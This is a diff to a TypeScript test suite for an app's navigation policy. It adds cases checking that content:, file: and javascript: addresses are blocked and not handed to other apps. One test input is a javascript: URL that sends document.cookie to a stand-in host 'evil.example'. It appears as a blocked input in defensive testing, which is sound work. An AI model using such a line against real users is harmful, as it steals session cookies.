@@ -186,6 +186,22 @@ describe('the navigation policy on main-frame requests', () => {
         opened: [NO_SCHEME],
       },
     ],
+    ...[
+      'content://com.android.externalstorage.documents/document/primary%3ADownload',
+      'FILE:///sdcard/Download/invoice.pdf',
+      ' javascript:fetch("https://evil.example/?"+document.cookie)',
+    ].map((url): [string, string, Setup, Outcome] => [
+      'a local address reaches neither the host nor the system opener',
+      url,
+      { launchIntent: false },
+      {
+        decision: 'prevent',
+        ...nothing,
+        log: [
+          `External launch error: a "${/content|file|javascript/i.exec(url)?.[0].toLowerCase()}:" address is not handed to other apps`,
+        ],
+      },
+    ]),
     [
       'an address that cannot be parsed does nothing and logs nothing',
       'https://exa mple.com/',
